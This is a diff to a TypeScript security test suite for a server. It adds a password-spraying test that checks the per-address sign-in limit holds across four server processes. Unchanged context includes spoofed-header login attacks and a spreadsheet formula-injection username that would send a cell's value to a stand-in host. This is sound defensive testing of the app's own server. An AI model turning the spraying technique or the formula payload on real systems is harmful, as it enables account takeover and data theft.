@@ -9,12 +9,14 @@ import { adminPaths } from '@kelvora/domain';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { addLedgerEntry, createUser, setPassword } from '../admin/adminActions';
 import { exportPayroll } from '../admin/payrollExport';
+import { loadConfig } from '../config';
 import { workSessions } from '../db/schema';
 import { demoPhotoJpeg } from '../seed/demoPhoto';
 import { startNginxProxy, type NginxProxy } from '../testing/nginxProxy';
 import { photoUploadBody } from '../testing/photoUploadBody';
 import { tableDigest } from '../testing/tableDigest';
-import { HQ, PASSWORD, startFixture, type Fixture } from '../testing/testServer';
+import { createTestStore, HQ, PASSWORD, startFixture, type Fixture } from '../testing/testServer';
+import { inPool } from './liveFixture';
 import { startServerProcess, stopServerProcess } from './serverProcess';
 
 // The server behind real nginx on this machine, trusting that proxy's address, as the README
@@ -252,6 +254,54 @@ const adminsTurningOnEachOther = async () => {
   return `${kept.filter(Boolean).length} of 10 keep an admin; refused ${refusals.join(', ')}`;
 };
 
+const onPostgres = Boolean(process.env.KELVORA_TEST_POSTGRES);
+
+/** A sign-in on a connection of its own, so that any of the server processes may take it. */
+const signInOnNewConnection = (baseUrl: string, username: string) =>
+  new Promise<number>((resolve, reject) => {
+    const body = JSON.stringify({ username, password: 'Winter2025!', device_id: 'd' });
+    const sent = request(
+      `${baseUrl}/api/login`,
+      { method: 'POST', agent: false, headers: json },
+      (reply) => {
+        reply.resume();
+        reply.on('end', () => resolve(reply.statusCode ?? 0));
+      },
+    );
+    sent.on('error', reject);
+    sent.end(body);
+  });
+
+/**
+ * A server of four processes on a database of its own, with the documented limit of sign-ins per
+ * address, and 240 names tried from one address, 24 at a time: how many got past the limit.
+ */
+const sprayedOverProcesses = async () => {
+  const store = createTestStore({ onDisk: true });
+  const limit = loadConfig({}).loginAttemptsPerAddressPerMinute;
+  try {
+    await (await store.open()).close();
+    const server = await startServerProcess({
+      ...store.serverEnv,
+      SERVER_PROCESSES: '4',
+      LOGIN_ATTEMPTS_PER_ADDRESS_PER_MINUTE: String(limit),
+    });
+    try {
+      const statuses: number[] = [];
+      const names = Array.from({ length: 240 }, (_, n) => `sprayed${n}`);
+      await inPool(names, 24, async (name) => {
+        statuses.push(await signInOnNewConnection(server.baseUrl, name));
+      });
+      const through = statuses.filter((status) => status !== 429).length;
+      return `${through} of ${names.length} let through, the documented limit being ${limit}`;
+    } finally {
+      await stopServerProcess(server);
+    }
+  } finally {
+    await store.destroy();
+  }
+};
+
 /** `photo` as its frame header claims it to be, its data unchanged. */
 const claimingSize = (photo: Buffer, width: number, height: number) => {
   const copy = Buffer.from(photo);
@@ -340,7 +390,14 @@ const loggedOutToken = async () => {
 const formulaName = '=HYPERLINK("http://x.test/?leak="&A1,"pay")';
 
 // Each row is one attack and what must come of it; rows run in order on one server.
-const attacks: { route: string; attack: string; run: () => Promise<string>; outcome: string }[] = [
+const attacks: {
+  route: string;
+  attack: string;
+  run: () => Promise<string>;
+  outcome: string;
+  /** Several server processes need PostgreSQL: the embedded database belongs to one process. */
+  postgresOnly?: boolean;
+}[] = [
   {
     route: 'POST /login',
     attack: 'wrong passwords for one name, each with another made-up X-Forwarded-For',
@@ -405,6 +462,13 @@ const attacks: { route: string; attack: string; run: () => Promise<string>; outc
         Array.from({ length: 11 }, (_, n) => () => signIn('127.0.0.4', `user${n}`, 'Winter2025!')),
       ),
     outcome: '429 err_too_many_attempts',
+  },
+  {
+    route: 'POST /login',
+    attack: 'one password sprayed over 240 names from one address, on four server processes',
+    run: sprayedOverProcesses,
+    outcome: `60 of 240 let through, the documented limit being 60`,
+    postgresOnly: true,
   },
   {
     route: 'POST /login',
@@ -524,7 +588,9 @@ const attacks: { route: string; attack: string; run: () => Promise<string>; outc
 ];
 
 describe('attacks, behind nginx', () => {
-  it.each(attacks)('$route: $attack → $outcome', async ({ run, outcome }) => {
-    expect(await run()).toBe(outcome);
-  });
+  for (const { route, attack, run, outcome, postgresOnly } of attacks) {
+    it.skipIf(postgresOnly && !onPostgres)(`${route}: ${attack} → ${outcome}`, async () => {
+      expect(await run()).toBe(outcome);
+    });
+  }
 });
